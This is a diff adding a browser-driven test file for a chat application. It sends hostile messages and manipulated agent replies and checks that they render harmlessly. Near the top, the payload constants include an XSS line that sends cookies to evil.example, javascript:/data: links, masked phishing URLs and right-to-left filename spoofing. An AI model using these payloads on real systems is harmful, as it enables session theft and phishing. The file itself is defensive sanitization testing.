@@ -1,0 +1,133 @@
+import { mkdtempSync, rmSync } from "node:fs";
+import { tmpdir } from "node:os";
+import { join } from "node:path";
+import type { Page } from "puppeteer-core";
+import { afterAll, beforeAll, expect, test } from "vitest";
+import { type RunningEngine, startEngine } from "../engine";
+import { askHost, type Client, forget, seesText, signIn, startClient } from "./client";
+import { messageWith, openChannel } from "./together-window";
+
+const steal = "globalThis.pwned = 1; top.pwned = 1; fetch('https://evil.example/' + document.cookie)";
+const script = `<script>${steal}</script><img src="x" onerror="${steal}"><svg onload="${steal}"></svg>`;
+const cover = "position:fixed;inset:0;z-index:99999;background:red";
+
+const mallory = { name: `Mallory\u202e${script}`, email: "mallory@test.example", password: "let me in, please" };
+
+/** What a person sends. Each ends in a word of its own, by which it is found. */
+const texts: Record<string, string> = {
+  markup: `${script}<style>* { display: none }</style><a href="https://evil.example" style="${cover}">x</a>`,
+  schemes: "[a](javascript:top.pwned=1) [b](data:text/html,<script>top.pwned=1</script>) [c](file:///etc/passwd)",
+  shares: "[a](//evil.example/x) [b](/\\evil.example/x) ![c](//evil.example/x.png) ![d](file://evil.example/x.png)",
+  masks: "[https://bank.example](https://evil.example/login) [bank.example/login](https://bank.example@evil.example)",
+  pictures: "![a](https://evil.example/pixel.png) ![b](http://evil.example/pixel.png) ![c](data:image/svg+xml,<svg/>)",
+  directions: `invoice\u202egnp.exe https://evil.example/\u202emoc.elpmaxe.knab//:sptth \u2067\u2066\u2067`,
+  accents: "Z\u0300\u0301\u0302\u0303\u0304\u0305\u0306\u0307\u0308\u0309\u030a\u030b".repeat(40),
+  word: "W".repeat(100_000),
+  code: `\`\`\`\n${"x".repeat(5_000)}\n\`\`\``,
+  table: `| a | b |\n|---|---|\n| ${"c".repeat(5_000)} | d |`,
+  depth: `${"> ".repeat(500)}deep\n\n${"- ".repeat(500)}deep`,
+  stars: "*_`[".repeat(3_000),
+  headings: `# ${"H".repeat(300)}`,
+};
+
+const artifact = (type: string, content: string) =>
+  `<antArtifact identifier="a-${type}" type="${type}" title="${type} <b>preview</b>">${content}</antArtifact>`;
+
+/** What an agent says that somebody has talked into it. */
+const replies: Record<string, { text?: string; blocks?: object[] }> = {
+  html: { text: artifact("text/html", `<h1 style="${cover}">Framed</h1>${script}`) },
+  buttons: { text: `[block:alert tone="info"]${script}[/block]\n[link](javascript:top.pwned=1)` },
+  blocks: {
+    blocks: [
+      { type: "header", text: script, url: "javascript:top.pwned=1" },
+      { type: "section", text: `<javascript:top.pwned=1|press> *${"b".repeat(2_000)}*` },
+      { type: "actions", elements: [{ type: "button", text: "Pay", url: "data:text/html,x" }] },
+      { type: "chart", kind: "bar", series: [{ label: "x", points: [{ x: "a", y: 1.7e308 }] }] },
+      { type: "context", elements: [{ type: "text", text: "blocks end" }] },
+    ],
+  },
+};
+
+const dataDir = mkdtempSync(join(tmpdir(), "tamberlyn-engine-"));
+let engine: RunningEngine;
+let clients: Client[] = [];
+let reader: Page;
+let writer: Page;
+const outside: string[] = [];
+
+beforeAll(async () => {
+  engine = await startEngine({
+    dataDir,
+    quiet: true,
+    agentSpeed: 1_000,
+    extra: {
+      people: [mallory],
+      channels: [{ name: "open-house", members: ["jonas@halmwetter.example", mallory.email] }],
+    },
+    mind: {
+      async answer({ occasion }, stage) {
+        const name = occasion.kind === "message" ? (occasion.text.split(" ").pop() ?? "") : "";
+        const { text, blocks } = replies[name] ?? {};
+        if (blocks) stage.show(blocks);
+        stage.write(`${text ?? ""}\n\n${name} end`);
+      },
+    },
+  });
+  clients = await Promise.all([startClient({ engineUrl: engine.url }), startClient({ engineUrl: engine.url })]);
+  const [jonas] = engine.people;
+  [reader, writer] = clients.map((client) => client.page) as [Page, Page];
+  reader.on("request", (request) => {
+    if (request.url().includes("evil")) outside.push(request.url());
+  });
+  await signIn(reader, jonas?.email ?? "", jonas?.password ?? "");
+  await signIn(writer, mallory.email, mallory.password);
+  await Promise.all([openChannel(reader, "open-house"), openChannel(writer, "open-house")]);
+});
+
+afterAll(async () => {
+  for (const client of clients) {
+    await client.stop();
+    forget(client);
+  }
+  await engine?.close();
+  rmSync(dataDir, { recursive: true, force: true });
+});
+
+/** What is wrong with the page after a message has been drawn. */
+const damage = () =>
+  reader.evaluate(() => {
+    const found: string[] = [];
+    if (Reflect.get(globalThis, "pwned")) found.push("code ran");
+    const list = document.querySelector("[data-message-list]");
+    if (!list || list.scrollWidth > list.clientWidth) found.push("the list is too wide");
+    for (const row of document.querySelectorAll(".msg")) {
+      const place = row.getBoundingClientRect();
+      const middle = document.elementFromPoint(place.left + 40, place.top + place.height / 2);
+      const isOnScreen = place.top > 120 && place.bottom < innerHeight - 150;
+      if (isOnScreen && !row.contains(middle)) found.push(`something covers ${row.textContent?.slice(0, 40)}`);
+    }
+    for (const link of document.querySelectorAll<HTMLAnchorElement>(".msg .text a")) {
+      if (!/^(https?:|mailto:)/.test(link.href) && !link.getAttribute("href")?.startsWith("/")) found.push(link.href);
+      if (link.title !== link.getAttribute("href")) found.push(`${link.textContent} hides ${link.href}`);
+    }
+    return found;
+  });
+
+test.each(Object.keys(texts))("a message with %s does no harm", async (name) => {
+  await askHost(writer, "sendMessage", "open-house", `${texts[name]}\n\n${name} end`);
+  await messageWith(reader, `${name} end`);
+  expect(await damage()).toEqual([]);
+});
+
+test.each(Object.keys(replies))("an agent that was talked into %s does no harm", async (name) => {
+  await askHost(writer, "sendMessage", "open-house", `@almanac ${name}`);
+  await messageWith(reader, `${name} end`);
+  expect(await damage()).toEqual([]);
+});
+
+test("a link that pretends to lead elsewhere says so before it opens", async () => {
+  await reader.locator("a::-p-text(https://bank.example)").click();
+  await seesText(reader, "x");
+});
+
+test("nothing has left for outside by itself", () => expect(outside).toEqual([]));
